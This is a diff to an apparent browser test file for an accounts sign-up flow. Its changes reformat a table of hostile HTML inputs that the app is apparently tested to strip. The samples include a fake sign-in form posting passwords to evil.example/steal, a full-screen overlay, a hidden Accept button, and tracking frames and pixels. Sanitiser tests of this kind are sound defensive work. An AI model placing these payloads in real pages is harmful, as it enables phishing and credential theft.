@@ -72,7 +72,7 @@ describe('accounts', () => {
     await page.getByPlaceholder('Enter your first name').pressSequentially('jamie lee')
     expect(await page.getByPlaceholder('Enter your first name').inputValue()).toBe('Jamie Lee')
     expect(await continueButton.isDisabled()).toBe(true)
-    await page.getByPlaceholder('Enter your last name').pressSequentially('o\'hara')
+    await page.getByPlaceholder('Enter your last name').pressSequentially("o'hara")
     await continueButton.click()
 
     await page.waitForURL('**/landing')
@@ -175,8 +175,16 @@ describe('accounts', () => {
 
     it.each([
       ['a style sheet that hides "Accept"', '<style>.terms-accept { display: none !important }</style><p>Read on.</p>', 'style'],
-      ['a style attribute laying a fixed overlay over the app', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Nothing to see</div>', '[style]'],
-      ['a form with a password field that posts elsewhere', '<form action="https://evil.example/steal"><input type="password" name="p"><button>Sign in</button></form>', 'form, input, button'],
+      [
+        'a style attribute laying a fixed overlay over the app',
+        '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Nothing to see</div>',
+        '[style]',
+      ],
+      [
+        'a form with a password field that posts elsewhere',
+        '<form action="https://evil.example/steal"><input type="password" name="p"><button>Sign in</button></form>',
+        'form, input, button',
+      ],
       ['outside images', '<img src="https://evil.example/pixel.png"><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">', 'img'],
       ['frames and objects', '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object>', 'iframe, object'],
       ['plain and relative links', '<a id="plain" href="http://evil.example/">plain</a><a id="relative" href="/logout">relative</a>', '[href]'],
